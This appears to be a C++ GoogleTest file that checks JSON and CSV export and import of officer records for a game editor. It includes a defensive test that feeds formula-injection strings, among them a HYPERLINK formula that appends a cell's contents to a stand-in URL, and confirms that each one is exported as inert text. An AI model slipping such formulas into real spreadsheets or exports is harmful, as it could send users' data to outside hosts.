// Officers out of a file and back as JSON and CSV: thousands of random files come back byte for
// byte, into the same file and into another; a hand-edited document changes the field it edits
// (and commitMarker as a commit would) and nothing else; every kind of bad document is refused
// whole, with every problem in one list; GBK files and what a spreadsheet saves read as well.
#include <chrono>
#include <cstdio>
#include <functional>
#include <random>
#include <set>

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSet>
#include <QStringDecoder>
#include <gtest/gtest.h>

#include "core/document/FileDifferences.h"
#include "core/exchange/Csv.h"
#include "core/exchange/OfficerExchange.h"
#include "core/officerfile/FieldMeaning.h"
#include "core/officerfile/RosterNames.h"
#include "core/textconv/CodeTables.h"
#include "core/textconv/Gbk.h"
#include "support/CodeTableFixtures.h"
#include "support/RandomOfficerFiles.h"
#include "tools/sample/SampleOfficers.h"

using namespace veltrane;
using namespace Qt::Literals::StringLiterals;

namespace {

// Sends officer records through exportOfficers and importOfficers and holds the resulting image
// against bytes the tests work out themselves. ExchangeRoundTrip uses random images, where the
// source is the answer; HandEdited starts from one prepared record, edits the exported document,
// and applies the same change to a copy of the record. CsvDocument takes an exported CSV apart
// into header and rows and writes it again after the edits. For refused documents the tests look
// at the problem list, with the row, officer, field and reason of an entry. Tests build their own
// files, so none depends on another having run.
constexpr int kRandomFiles = 1000 / test::kSanitizerScale;

const std::vector<int>& all()
{
    static const std::vector<int> numbers = allOfficers();
    return numbers;
}

const ExportOptions kCsvWithRaw{.csvRaw = true};

// Goes into the message of the checks on ok() and on the number of problems, so that a failure
// prints the import's reasons, one to a line.
std::string problemsOf(const ImportResult& r)
{
    std::string out;
    for (const ImportProblem& p : r.problems) {
        out += p.text().toStdString() + "\n";
    }
    return out;
}

// What the change list says the import did to officer `o` of `file`: the names of the fields it
// names, "bytes" for each run of bytes no field names.
std::set<std::string> changedNames(const ImportResult& r, const OfficerFile& file,
                                   const ImportedOfficer& o)
{
    // An officer's number and its slot are different things: documents and problems speak of
    // numbers such as 851, while record() wants the slot.
    const int slot = slotOfOfficer(o.number);
    // One list of names for each image, since the import may itself have renamed officers.
    const RosterNames before(file, test::shippedTables());
    const RosterNames after(r.image, test::shippedTables());
    std::set<std::string> out;
    for (const FieldChange& c : recordDifferences(o.number, file.record(slot), r.image.record(slot),
                                                  test::shippedTables(), before, after)) {
        if (!c.meaning) {
            out.insert("bytes");
            continue;
        }
        for (const Field& f : allFields) {
            const std::size_t at = c.meaning->field.offset;
            // A change may concern a part of a field, such as one entry of likedOfficers, whose
            // offset lies past the start of the list. Testing for the range rather than for equal
            // offsets counts it under the whole field's name, and the set keeps that name once
            // however many entries changed.
            if (at >= f.offset && at < std::size_t(f.offset) + f.size) {
                out.insert(std::string(f.name));
            }
        }
    }
    return out;
}

// Turns an index into the image into a place in a record, for failure messages. Slots are counted
// from 1 and offsets from 0: index kRecordSize + 5 is slot 2, record offset 5. Equal images give
// "none".
QString firstDifference(const OfficerFile& want, const OfficerFile& got)
{
    for (std::size_t i = 0; i < kImageSize; ++i) {
        if (want.bytes()[i] != got.bytes()[i]) {
            return QStringLiteral("slot %1, record offset %2: %3 became %4")
                .arg(i / kRecordSize + 1)
                .arg(i % kRecordSize)
                .arg(want.bytes()[i])
                .arg(got.bytes()[i]);
        }
    }
    return QStringLiteral("none");
}

// Makes the text exactly `size` bytes long, the width of the field it is meant for: a shorter text
// is filled up with zero bytes, a longer one is cut. The zeros matter because setBytes writes just
// the bytes it is given.
QByteArray gameText(const QString& text, qsizetype size)
{
    QByteArray bytes = sample::toGameText(test::shippedTables(), text);
    bytes.resize(size, '\0');
    return bytes;
}

// Copies the field out, so the result stays valid after the record's file is gone and two fields
// can be compared with ==.
QByteArray fieldBytes(ConstOfficerRecord rec, const Field& f)
{
    const auto bytes = bytesOf(rec, f);
    return QByteArray(reinterpret_cast<const char*>(bytes.data()), qsizetype(bytes.size()));
}

// Copies without looking at the field's size, so `bytes` must not be longer than the field. If it
// is shorter, the old end of the field stays, which is why callers pass texts padded to the full
// width.
void setBytes(OfficerRecord rec, const Field& f, const QByteArray& bytes)
{
    std::copy(bytes.begin(), bytes.end(), bytesOf(rec, f).begin());
}

// The records of the sample file.
OfficerFile sampleImage()
{
    // The array is held in a const variable so that begin() and end() below belong to the same
    // bytes.
    const QByteArray bytes = sample::buildSampleOfficerFile(test::shippedTables()).bytes();
    OfficerFile file;
    std::copy(bytes.begin() + qsizetype(kHeaderSize),
              bytes.begin() + qsizetype(kHeaderSize + kImageSize), file.bytes().begin());
    return file;
}

// A CSV document as cells, to edit by column the way a person would.
struct CsvDocument
{
    QStringList header;
    QList<QStringList> rows;

    // Expects a document with a byte-order mark and at least a header row: three bytes are dropped
    // unseen and front() needs a row. The first entry of `rows` is row 2 of the document, a shift
    // of two that the problem tests have to allow for.
    static CsvDocument of(const QByteArray& bytes)
    {
        const csv::Table t = csv::parse(QString::fromUtf8(bytes.sliced(3)));
        CsvDocument d;
        d.header = t.rows.front();
        d.rows = t.rows.sliced(1);
        return d;
    }
    // Gives -1 for a label the header lacks. set and drop use the result as an index without a
    // check, so their label must exist, spelt as the header has it at that moment.
    qsizetype column(const QString& label) const { return header.indexOf(label); }
    void set(int row, const QString& label, const QString& cell)
    {
        rows[row][column(label)] = cell;
    }
    // Takes the cell out of the rows as well as the header; otherwise their widths would differ
    // and the import would refuse the document for that instead of testing the edit.
    void drop(const QString& label)
    {
        const qsizetype c = column(label);
        header.removeAt(c);
        for (QStringList& r : rows) {
            r.removeAt(c);
        }
    }
    QString text() const
    {
        QString out;
        csv::appendRow(out, header);
        for (const QStringList& r : rows) {
            csv::appendRow(out, r);
        }
        return out;
    }
    // Puts back the byte-order mark that of() removed, so that the result has the form of an
    // export and could be read by of() again.
    QByteArray bytes() const { return "\xEF\xBB\xBF" + text().toUtf8(); }
};

} // namespace

// One program run per format, so that ctest runs the two side by side.
class ExchangeRoundTrip : public ::testing::TestWithParam<OfficerFormat>
{
};

TEST_P(ExchangeRoundTrip, ThousandsOfRandomFilesComeBackByteForByte)
{
    const auto start = std::chrono::steady_clock::now();
    const OfficerFormat format = GetParam();
    const char* name = format == OfficerFormat::Json ? "JSON" : "CSV";
    // Each format has its own fixed seed: the two runs see different files, and a file number in a
    // failure message leads to the same file next time.
    std::mt19937_64 random(format == OfficerFormat::Json ? 20261221 : 20261222);
    // The count is an integer division of 1000 by kSanitizerScale, so a scale of 10 would leave
    // 100 files in the run.
    for (int i = 0; i < kRandomFiles; ++i) {
        const OfficerFile source = test::randomOfficerImage(random);
        const OfficerFile other = test::randomOfficerImage(random);
        const QByteArray doc =
            exportOfficers(source, all(), format, test::shippedTables(), kCsvWithRaw);

        // No format is given, so importOfficers also has to recognise the document as JSON or CSV
        // by itself.
        const ImportResult same = importOfficers(doc, source, test::shippedTables());
        ASSERT_TRUE(same.ok()) << "file " << i << ":\n" << problemsOf(same);
        ASSERT_EQ(same.image, source)
            << "file " << i << ": " << firstDifference(source, same.image).toStdString();
        // Byte-equal images alone would not show that the import listed the officers it took; one
        // is expected for each slot.
        ASSERT_EQ(same.officers.size(), kSlotCount);
        for (const ImportedOfficer& o : same.officers) {
            const int slot = slotOfOfficer(o.number);
            // The change list must agree with the byte comparison and stay empty. Empty name lists
            // are enough, since no change is expected that would need a name.
            ASSERT_TRUE(recordDifferences(o.number, source.record(slot), same.image.record(slot),
                                          test::shippedTables(), RosterNames(), RosterNames())
                            .empty())
                << "file " << i << ", officer " << o.number;
        }

        // `other` holds unrelated random records, so a byte the document failed to bring would
        // show up as a leftover. This is what needs the raw column in the CSV: bytes that belong
        // to no named field travel in it.
        const ImportResult moved = importOfficers(doc, other, test::shippedTables());
        ASSERT_TRUE(moved.ok()) << "file " << i << ":\n" << problemsOf(moved);
        ASSERT_EQ(moved.image, source)
            << "file " << i
            << " into another: " << firstDifference(source, moved.image).toStdString();

        // The spreadsheet's CSV, without raw, names every field: back into its own file it
        // changes no byte, formula guards and all.
        if (format == OfficerFormat::Csv && i % 10 == 0) {
            // Without raw, bytes outside the named fields come from the file imported into, so
            // this check works with the source itself and would fail with `other`.
            const ImportResult plain =
                importOfficers(exportOfficers(source, all(), format, test::shippedTables()), source,
                               test::shippedTables());
            ASSERT_TRUE(plain.ok()) << "file " << i << " without raw:\n" << problemsOf(plain);
            ASSERT_EQ(plain.image, source)
                << "file " << i
                << " without raw: " << firstDifference(source, plain.image).toStdString();
        }
    }
    std::printf("[ figures  ] %s: %d random files of 150 officers out and back in, into the same "
                "file and into another random file: every byte as the source, %.1f s\n",
                name, kRandomFiles,
                std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count());
}

INSTANTIATE_TEST_SUITE_P(Formats, ExchangeRoundTrip,
                         ::testing::Values(OfficerFormat::Json, OfficerFormat::Csv),
                         [](const auto& info) {
                             // The returned word becomes part of the test's name, so one format
                             // can be picked with a filter. GoogleTest requires these names to be
                             // unique and free of spaces and punctuation.
                             return info.param == OfficerFormat::Json ? "Json" : "Csv";
                         });

// Holds the file that is both exported from and imported into. GoogleTest builds a new fixture
// object for each test, so what one test does to `file` never reaches the next.
class HandEdited : public ::testing::Test
{
protected:
    // The second custom officer, since numbers start at 850. In an export of all officers its
    // cells are therefore at index 1 of CsvDocument::rows.
    static constexpr int kOfficer = 851;

    // The sample file, with the record under edit set to known values the edits all differ from.
    void SetUp() override
    {
        file = sampleImage();
        const OfficerRecord rec = file.record(slotOfOfficer(kOfficer));
        // Must differ from kCommitted; with equal values, the cases where the import sets the
        // marker could not be told from those where it keeps it.
        writeU8(rec, commitMarker, 3);
        writeU8(rec, leadership, 70);
        writeU8(rec, spearAptitude, 0);
        writeU8(rec, skill, 5);
        writeU8(rec, sex, 0);
        writeU16(rec, portrait, 10);
        writeU16(rec, father, kNoOfficer);
        // Has to be a real officer, so that the case setting the spouse to none changes something.
        writeU16(rec, spouse, 850);
        // Empties the whole list, so that the JSON case, which writes 853 and four nulls, differs
        // from the record in its first entry alone.
        for (int e = 0; e < kRelationEntries; ++e) {
            writeU16(rec, relationEntry(likedOfficers, e), kNoOfficer);
        }
        // 0x17 has bits 0, 1, 2 and 4 set. The edit to two other skills must clear bit 4, set bits
        // 3 and 7 and keep the low three: 0x07 with 0x88 makes 0x8F.
        writeU8(rec, debateSkills, 0x17);
    }

    // The record as SetUp left it. Imports put their result in a new image and take `file` as
    // const, so this still holds the old bytes after an import.
    ConstOfficerRecord before() const { return file.record(slotOfOfficer(kOfficer)); }

    OfficerFile file;
};

TEST_F(HandEdited, OneFieldChangedChangesThatFieldAloneAndCommitMarkerByTheRule)
{
    // One edit told three ways: key and json for the JSON document, column and cell for the CSV,
    // and expect for the bytes it should lead to. Both formats have to arrive at the same record.
    const struct
    {
        const char* tag;
        Field field;
        const char* key;
        QJsonValue json;
        QString column;
        QString cell;
        std::function<void(OfficerRecord)> expect;
    } cases[] = {
        {"number", leadership, "leadership", 90, u"统率"_s, u"90"_s,
         [](OfficerRecord r) { writeU8(r, leadership, 90); }},
        {"aptitude by its letter", spearAptitude, "spearAptitude", u"A"_s, u"枪兵"_s, u"A"_s,
         [](OfficerRecord r) { writeU8(r, spearAptitude, 2); }},
        {"skill by its text", skill, "skill", u"神算"_s, u"特技"_s, u"神算"_s,
         [](OfficerRecord r) { writeU8(r, skill, 63); }},
        {"skill none", skill, "skill", u"无"_s, u"特技"_s, u"无"_s,
         [](OfficerRecord r) { writeU8(r, skill, 255); }},
        {"skill by its number", skill, "skill", 63, u"特技"_s, u"63"_s,
         [](OfficerRecord r) { writeU8(r, skill, 63); }},
        {"number at an 8-bit field's maximum", leadership, "leadership", 255, u"统率"_s, u"255"_s,
         [](OfficerRecord r) { writeU8(r, leadership, 255); }},
        {"number at a 16-bit field's maximum", birthYear, "birthYear", 65535, u"出生年"_s,
         u"65535"_s, [](OfficerRecord r) { writeU16(r, birthYear, 65535); }},
        {"number with a sign and spaces around it", leadership, "leadership", 90, u"统率"_s,
         u" +90 "_s, [](OfficerRecord r) { writeU8(r, leadership, 90); }},
        {"choice", sex, "sex", u"女"_s, u"性别"_s, u"女"_s,
         [](OfficerRecord r) { writeU8(r, sex, 1); }},
        {"portrait", portrait, "portrait", 1234, u"头像"_s, u"1234"_s,
         [](OfficerRecord r) { writeU16(r, portrait, 1234); }},
        {"officer reference", father, "father", 852, u"父亲"_s, u"852 随便写的名字"_s,
         [](OfficerRecord r) { writeU16(r, father, 852); }},
        {"officer reference none, 无 in CSV", spouse, "spouse", QJsonValue::Null, u"配偶"_s,
         u"无"_s, [](OfficerRecord r) { writeU16(r, spouse, kNoOfficer); }},
        {"list of officers", likedOfficers, "likedOfficers", QJsonArray{853, {}, {}, {}, {}},
         u"亲近武将1"_s, u"853"_s,
         [](OfficerRecord r) { writeU16(r, relationEntry(likedOfficers, 0), 853); }},
        {"debate skills", debateSkills, "debateSkills", QJsonArray{u"大喝"_s, u"逆上"_s},
         u"舌战特技"_s, u"大喝 逆上"_s,
         // Bits 0..2 are no skill's and stay as they were.
         [](OfficerRecord r) { writeU8(r, debateSkills, 0x8F); }},
        {"family name", familyName, "familyName", u"赵"_s, u"姓"_s, u"赵"_s,
         [](OfficerRecord r) { setBytes(r, familyName, gameText(u"赵"_s, 4)); }},
        // A spreadsheet's text marker: the cell's first apostrophe is not part of the name.
        {"name that reads like a formula", givenName, "givenName", u"=1"_s, u"名"_s, u"'=1"_s,
         [](OfficerRecord r) { setBytes(r, givenName, QByteArray("=1\0\0", 4)); }},
        {"name that begins with an apostrophe", givenName, "givenName", u"'a"_s, u"名"_s, u"''a"_s,
         [](OfficerRecord r) { setBytes(r, givenName, QByteArray("'a\0\0", 4)); }},
        {"biography with a line break", biography, "biography", u"第一行\n第二行"_s, u"列传"_s,
         u"第一行\r\n第二行"_s,
         [](OfficerRecord r) { setBytes(r, biography, gameText(u"第一行\r\n第二行"_s, 500)); }},
    };
    // Both documents are made once and stay unchanged; each variant below edits its own copy, so
    // no edit carries over into the next.
    const QByteArray json =
        exportOfficers(file, std::vector{kOfficer}, OfficerFormat::Json, test::shippedTables());
    const QByteArray csv = exportOfficers(file, std::vector{kOfficer}, OfficerFormat::Csv,
                                          test::shippedTables(), kCsvWithRaw);

    for (const auto& c : cases) {
        // With raw the start is the document's record; without raw and without commitMarker
        // the import marks the officer as a commit does; with commitMarker it keeps it.
        const struct
        {
            const char* tag;
            bool keepRaw;
            bool keepMarker;
        } variants[] = {
            {"with raw", true, false},
            {"without raw", false, false},
            {"without raw, with commitMarker", false, true},
        };
        for (const auto& [variant, keepRaw, keepMarker] : variants) {
            for (const OfficerFormat format : {OfficerFormat::Json, OfficerFormat::Csv}) {
                SCOPED_TRACE(std::string(c.tag) + ", " + variant +
                             (format == OfficerFormat::Json ? ", JSON" : ", CSV"));
                QByteArray doc;
                if (format == OfficerFormat::Json) {
                    // Qt's JSON objects and arrays are values, so officers[0].toObject() is a
                    // copy. The edited copy has to be stored back from the inside out, officer
                    // into array and array into root, or the change would be lost.
                    QJsonObject root = QJsonDocument::fromJson(json).object();
                    QJsonArray officers = root[u"officers"].toArray();
                    QJsonObject o = officers[0].toObject();
                    o[QString::fromLatin1(c.key)] = c.json;
                    if (!keepRaw) {
                        o.remove(u"raw"_s);
                    }
                    if (!keepMarker) {
                        o.remove(u"commitMarker"_s);
                    }
                    officers[0] = o;
                    root[u"officers"] = officers;
                    doc = QJsonDocument(root).toJson();
                } else {
                    CsvDocument d = CsvDocument::of(csv);
                    // The cell is set before any column is dropped, and by label rather than by
                    // position, so the shift caused by a drop does no harm.
                    d.set(0, c.column, c.cell);
                    if (!keepRaw) {
                        d.drop(u"原始数据"_s);
                    }
                    if (!keepMarker) {
                        d.drop(u"确认标记"_s);
                    }
                    doc = d.bytes();
                }
                const ImportResult r = importOfficers(doc, file, test::shippedTables());
                ASSERT_TRUE(r.ok()) << problemsOf(r);

                // Built by hand from the old record and the one intended change, without help from
                // the import, so it can serve as the answer.
                std::array<std::uint8_t, kRecordSize> expected;
                std::copy(before().begin(), before().end(), expected.begin());
                c.expect(expected);
                std::set<std::string> changed{std::string(c.field.name)};
                // Of the three variants just the second meets this. With raw, the marker byte
                // comes along in the raw record although its own column or key is gone; in the
                // third variant the document names the marker. Both keep the value 3.
                if (!keepRaw && !keepMarker) {
                    writeU8(expected, commitMarker, kCommitted);
                    changed.insert("commitMarker");
                }
                const ConstOfficerRecord got = r.image.record(slotOfOfficer(kOfficer));
                EXPECT_TRUE(std::equal(got.begin(), got.end(), expected.begin()));
                ASSERT_EQ(r.officers.size(), 1);
                // No run of bytes: those came only with raw, and raw brought them unchanged.
                EXPECT_EQ(changedNames(r, file, r.officers[0]), changed);
                // Every other officer as the file has it.
                OfficerFile rest = r.image;
                // Puts the old record back into a copy of the result. If the whole copy then
                // equals `file`, the import touched no slot but this one.
                const OfficerRecord mine = rest.record(slotOfOfficer(kOfficer));
                std::copy(before().begin(), before().end(), mine.begin());
                EXPECT_EQ(rest, file);
            }
        }
    }
}

TEST_F(HandEdited, AOneOfficerDocumentGoesWhereItIsToldAndRawBytesComeAlong)
{
    const QByteArray json =
        exportOfficers(file, std::vector{kOfficer}, OfficerFormat::Json, test::shippedTables());
    ImportOptions toSlot;
    toSlot.target = 900;
    // The document says 851 and the target says 900; the target wins. The record arrives whole,
    // commitMarker included, because this export carries raw.
    const ImportResult r = importOfficers(json, file, test::shippedTables(), toSlot);
    ASSERT_TRUE(r.ok()) << problemsOf(r);
    const ConstOfficerRecord got = r.image.record(slotOfOfficer(900));
    EXPECT_TRUE(std::equal(got.begin(), got.end(), before().begin()));
    ASSERT_EQ(r.officers.size(), 1);
    EXPECT_EQ(r.officers[0].number, 900);

    // More than one officer cannot go into one slot, however few more.
    const struct
    {
        const char* tag;
        QByteArray doc;
        int officers;
    } several[] = {
        {"two as CSV",
         exportOfficers(file, std::vector{850, 851}, OfficerFormat::Csv, test::shippedTables()), 2},
        {"six as JSON",
         exportOfficers(file, std::vector{850, 851, 852, 853, 854, 855}, OfficerFormat::Json,
                        test::shippedTables()),
         6},
    };
    for (const auto& c : several) {
        SCOPED_TRACE(c.tag);
        const ImportResult refused = importOfficers(c.doc, file, test::shippedTables(), toSlot);
        // A single problem for the whole document, not one for each officer too many. The message
        // gives the real count, which is why a document of six is tried beside one of two.
        ASSERT_EQ(refused.problems.size(), 1) << problemsOf(refused);
        EXPECT_EQ(refused.problems[0].why,
                  u"文件中有 %1 名武将，只有一名武将时才能导入到所选的位置"_s.arg(c.officers));
    }
}

TEST(ExchangeCsv, HeaderHoldsTheFormsLabelsOnceEachInChineseAndRawOnlyWhenAsked)
{
    // A blank file will do, since this test looks at the header and at the width of the row, not
    // at what the cells say.
    OfficerFile file;
    for (const bool withRaw : {false, true}) {
        SCOPED_TRACE(withRaw ? "with raw" : "without raw");
        const QByteArray bytes = exportOfficers(file, std::vector{850}, OfficerFormat::Csv,
                                                test::shippedTables(), {.csvRaw = withRaw});
        ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
        EXPECT_TRUE(bytes.endsWith("\r\n"));
        const CsvDocument d = CsvDocument::of(bytes);
        EXPECT_EQ(d.header.front(), u"编号"_s);
        EXPECT_EQ(d.header.back(), withRaw ? u"原始数据"_s : u"相性相同武将"_s);
        // A set drops repeats, so equal sizes mean that no label occurs twice. A repeated label
        // would make the import refuse the program's own export.
        EXPECT_EQ(QSet<QString>(d.header.begin(), d.header.end()).size(), d.header.size());
        for (const char16_t* label :
             {u"姓", u"统率", u"统率成长类型", u"亲近武将5", u"舌战特技", u"确认标记"}) {
            EXPECT_TRUE(d.header.contains(QString::fromUtf16(label)))
                << QString::fromUtf16(label).toStdString();
        }
        for (const QString& h : d.header) {
            // One character beyond ASCII is enough, which lets labels with a digit at the end,
            // such as 亲近武将5, pass.
            EXPECT_TRUE(std::any_of(h.begin(), h.end(), [](QChar c) { return c.unicode() > 0x7F; }))
                << "a header of Latin letters only: " << h.toStdString();
        }
        // The import refuses rows whose width differs from the header's, so the export has to keep
        // the two equal.
        EXPECT_EQ(d.header.size(), d.rows.front().size());
    }
}

TEST(ExchangeCsv, OldHeadersOfFieldNamesAndARawColumnStillImport)
{
    // As the export wrote them before: "commitMarker" and a "raw" column, by their names.
    const OfficerFile source = sampleImage();
    CsvDocument d = CsvDocument::of(exportOfficers(source, std::vector{850}, OfficerFormat::Csv,
                                                   test::shippedTables(), kCsvWithRaw));
    // Only the two header cells change. The data below them stays, so the import must tie both
    // spellings of a column to the same field.
    d.header[d.column(u"确认标记"_s)] = u"commitMarker"_s;
    d.header[d.column(u"原始数据"_s)] = u"raw"_s;
    const ImportResult r = importOfficers(d.bytes(), OfficerFile(), test::shippedTables());
    ASSERT_TRUE(r.ok()) << problemsOf(r);
    // The expected image is blank apart from officer 850. Because the import also went into a
    // blank file, each byte of that record must have come from the document.
    EXPECT_EQ(r.image, [&] {
        OfficerFile want;
        const ConstOfficerRecord from = source.record(slotOfOfficer(850));
        std::copy(from.begin(), from.end(), want.record(slotOfOfficer(850)).begin());
        return want;
    }()) << "raw brings the record whole";
}

TEST(ExchangeCsv, NoTextCellReadsAsAFormulaAndEachComesBackExactly)
{
    // Names and biographies as a hostile forum post could give them.
    const QString texts[] = {u"=1+1"_s,
                             u"+1"_s,
                             u"-1"_s,
                             u"@A1"_s,
                             u"'x"_s,
                             u"''"_s,
                             u"=HYPERLINK(\"http://x/\"&A2,\"点\")"_s};
    OfficerFile file;
    std::vector<int> numbers;
    for (std::size_t i = 0; i < std::size(texts); ++i) {
        // The seven texts go to officers 850 to 856, one each, so row i of the export belongs to
        // text i.
        const int number = 850 + int(i);
        numbers.push_back(number);
        const OfficerRecord rec = file.record(slotOfOfficer(number));
        setBytes(rec, familyName, gameText(u"秦"_s, 4));
        // The name field has room for four bytes, and the first four characters of these texts are
        // ASCII, so left(4) fits: the long formula is cut to =HYP. The biography takes the text in
        // full.
        setBytes(rec, givenName, gameText(texts[i].left(4), 4));
        setBytes(rec, biography, gameText(texts[i], 500));
    }
    const QByteArray csv = exportOfficers(file, numbers, OfficerFormat::Csv, test::shippedTables());
    const CsvDocument d = CsvDocument::of(csv);
    for (int row = 0; row < int(numbers.size()); ++row) {
        for (const QString& label : {u"名"_s, u"列传"_s}) {
            const QString cell = d.rows[row][d.column(label)];
            SCOPED_TRACE(cell.toStdString());
            // Holds for the texts that already begin with an apostrophe too: 'x is exported as
            // ''x, so the guard can be taken off again without losing the text's own apostrophe.
            EXPECT_TRUE(cell.startsWith(u'\'')) << "a leading apostrophe keeps it text";
        }
    }
    // Into a blank file, the names and biographies are what was exported, byte for byte.
    const ImportResult r = importOfficers(csv, OfficerFile(), test::shippedTables());
    ASSERT_TRUE(r.ok()) << problemsOf(r);
    for (const int number : numbers) {
        SCOPED_TRACE(number);
        for (const Field& f : {givenName, biography}) {
            // The whole width of the field is compared, so the zero bytes after a short text have
            // to come back as well.
            EXPECT_EQ(fieldBytes(r.image.record(slotOfOfficer(number)), f),
                      fieldBytes(file.record(slotOfOfficer(number)), f));
        }
    }
}

TEST_F(HandEdited, ASpreadsheetsSavedCopyReadsBackAndItsOneEditCounts)
{
    // What a spreadsheet makes of the export: every cell quoted, CR LF everywhere (inside the
    // biography too), no byte-order mark, columns moved, field names for some headers, an empty
    // row at the end.
    const QByteArray exported =
        exportOfficers(file, all(), OfficerFormat::Csv, test::shippedTables());
    CsvDocument d = CsvDocument::of(exported);
    // From here on the column answers to its new name. column() searches the header as it now
    // stands, so the set below has to say leadership.
    d.header[d.column(u"统率"_s)] = u"leadership"_s;
    d.set(1, u"leadership"_s, u"99"_s);
    QString text;
    QList<QStringList> rows = d.rows;
    // The header joins the rows so that the moves below shift labels and cells together; otherwise
    // values would end up under other fields' labels.
    rows.prepend(d.header);
    for (QStringList r : rows) {
        r.move(r.size() - 1, 0); // raw first
        // Works on positions as they are after the first move. With both moves the officer number
        // is no longer the first column, so the import has to find columns by their labels.
        r.move(5, r.size() - 1);
        QStringList cells;
        for (const QString& cell : r) {
            cells.append(u'"' +
                         QString(cell).replace(u"\""_s, u"\"\""_s).replace(u"\n"_s, u"\r\n"_s) +
                         u'"');
        }
        text += cells.join(u',') + u"\r\n"_s;
    }
    // One comma fewer than there are columns makes a row of the full width with nothing in it:
    // three columns would give two commas. Such a row must be passed over, not reported for its
    // missing officer number.
    text += QString(d.header.size() - 1, u',') + u"\r\n"_s;

    const ImportResult r = importOfficers(text.toUtf8(), file, test::shippedTables());
    ASSERT_TRUE(r.ok()) << problemsOf(r);
    // commitMarker stays as it was, because this export has a column for it and the document thus
    // says which value it wants.
    OfficerFile expected = file;
    writeU8(expected.record(slotOfOfficer(kOfficer)), leadership, 99);
    EXPECT_EQ(r.image, expected) << firstDifference(expected, r.image).toStdString();
    // The export starts at officer 850, so entry 1 is officer 851, the one whose cell was changed.
    EXPECT_EQ(changedNames(r, file, r.officers[1]), std::set<std::string>{"leadership"});
}

TEST_F(HandEdited, AGbkFileWithoutByteOrderMarkReadsAsGbk)
{
    const QString text = u"编号,姓,名,统率,列传\r\n851,赵,云,95,\"常山\n真定人\"\r\n"_s;
    const QByteArray gbk = toGbk(text).bytes;
    QStringDecoder utf8(QStringDecoder::Utf8);
    const QString asUtf8 = utf8.decode(gbk); // converts only when taken
    // If these bytes were also valid UTF-8, the import could read them that way, and the test
    // would say nothing about GBK.
    ASSERT_TRUE(utf8.hasError()) << "the fixture must not be valid UTF-8";
    const ImportResult r = importOfficers(gbk, file, test::shippedTables());
    ASSERT_TRUE(r.ok()) << problemsOf(r);
    const ConstOfficerRecord got = r.image.record(slotOfOfficer(kOfficer));
    EXPECT_EQ(fieldBytes(got, familyName), gameText(u"赵"_s, 4));
    EXPECT_EQ(fieldBytes(got, givenName), gameText(u"云"_s, 4));
    // The cell has a bare LF inside its quotes, and the record is expected to hold CR LF, the line
    // break of stored biographies.
    EXPECT_EQ(fieldBytes(got, biography), gameText(u"常山\r\n真定人"_s, 500));
    EXPECT_EQ(readU8(got, leadership), 95);
}

TEST_F(HandEdited, EveryKindOfBadDocumentIsRefusedWholeWithItsPlace)
{
    const QByteArray json =
        exportOfficers(file, std::vector{kOfficer}, OfficerFormat::Json, test::shippedTables());
    // Parses the exported text again on every call, so a case holds one edit alone. A key that the
    // officer lacks is added, which is how the misspelt key gets in.
    const auto withJson = [&](const char* key, const QJsonValue& v) {
        QJsonObject root = QJsonDocument::fromJson(json).object();
        QJsonArray officers = root[u"officers"].toArray();
        QJsonObject o = officers[0].toObject();
        o[QString::fromLatin1(key)] = v;
        officers[0] = o;
        root[u"officers"] = officers;
        return QJsonDocument(root).toJson();
    };
    const auto withRoot = [&](const char* key, const QJsonValue& v) {
        QJsonObject root = QJsonDocument::fromJson(json).object();
        root[QString::fromLatin1(key)] = v;
        return QJsonDocument(root).toJson();
    };
    // The document's text with one piece replaced, for what QJsonDocument would not write.
    const auto withText = [&](const char* from, const char* to) {
        // replace does nothing when the piece is not found. This check makes a change in the
        // export's spacing, or in the 70 that SetUp writes, fail here rather than leave a case
        // with a good document.
        EXPECT_TRUE(json.contains(from)) << from;
        return QByteArray(json).replace(from, to);
    };
    // Four columns, the number that the width cases count against: "851,赵,90" has three cells and
    // "851,赵,90,," has five.
    const QByteArray csvHead = "\xEF\xBB\xBF编号,姓,统率,父亲\r\n";

    const struct
    {
        const char* tag;
        QByteArray doc;
        const char16_t* why; // a part of the reason given
        // Empty when the fault is the document's as a whole. In JSON an officer is named by its
        // position while its number is in doubt, and by its number after that; in CSV the place is
        // the row, with the header as row 1.
        const char16_t* place;
        // A known field is shown by its Chinese label even when the document used its key, while a
        // name that matches no field is shown as written. Empty when no single field is to blame.
        const char16_t* field;
    } cases[] = {
        {"not JSON", "{\"format\": ", u"不是有效的 JSON", u"", u""},
        {"not text at all", QByteArray("\x89PNG\r\n\x1a\n\0\0", 10), u"不是 JSON 或 CSV", u"", u""},
        {"neither JSON nor an officer CSV", "hello world\n", u"不是武将的 CSV", u"", u""},
        {"empty", "", u"空", u"", u""},
        {"wrong format", withRoot("format", u"something-else"_s), u"不是 Veltrane", u"", u""},
        {"newer version", withRoot("version", 2), u"比本程序能读的版本 1 新", u"", u""},
        {"too large", QByteArray(kMaxImportSize + 1, ' '), u"太大", u"", u""},
        {"number outside the custom officers", withJson("number", 849), u"850 到 999",
         u"第 1 个武将", u"number"},
        {"unknown key", withJson("leadershp", 9), u"不是武将的字段", u"武将 851", u"leadershp"},
        {"number too wide", withJson("leadership", 256), u"0 到 255", u"武将 851", u"统率"},
        {"number as text", withJson("leadership", u"九十"_s), u"须是整数", u"武将 851", u"统率"},
        {"number with a fraction", withJson("portrait", 1.5), u"须是整数", u"武将 851", u"头像"},
        {"whole number with a fraction point",
         withText("\"leadership\": 70", "\"leadership\": 70.0"), u"须是整数", u"武将 851", u"统率"},
        {"number with an exponent", withText("\"leadership\": 70", "\"leadership\": 1e2"),
         u"须是整数", u"武将 851", u"统率"},
        {"key twice", withText("\"leadership\": 70", "\"leadership\": 10, \"leadership\": 200"),
         u"不止一次", u"武将 851", u"统率"},
        {"key twice, once spelt with an escape",
         withText("\"leadership\": 70", "\"leadership\": 70, \"leader\\u0073hip\": 9"), u"不止一次",
         u"武将 851", u"统率"},
        {"number key twice", withText("\"number\": 851", "\"number\": 851, \"number\": 852"),
         u"不止一次", u"第 1 个武将", u"number"},
        {"root key twice", withText("\"version\": 1", "\"version\": 1, \"version\": 2"),
         u"不止一次", u"", u"version"},
        {"reference to no officer", withJson("father", 5000), u"不是武将编号", u"武将 851",
         u"父亲"},
        {"reference to an empty slot", withJson("father", 856), u"指向空的武将位置 856",
         u"武将 851", u"父亲"},
        {"choice outside its list by number", withJson("skill", 150), u"不在列表中", u"武将 851",
         u"特技"},
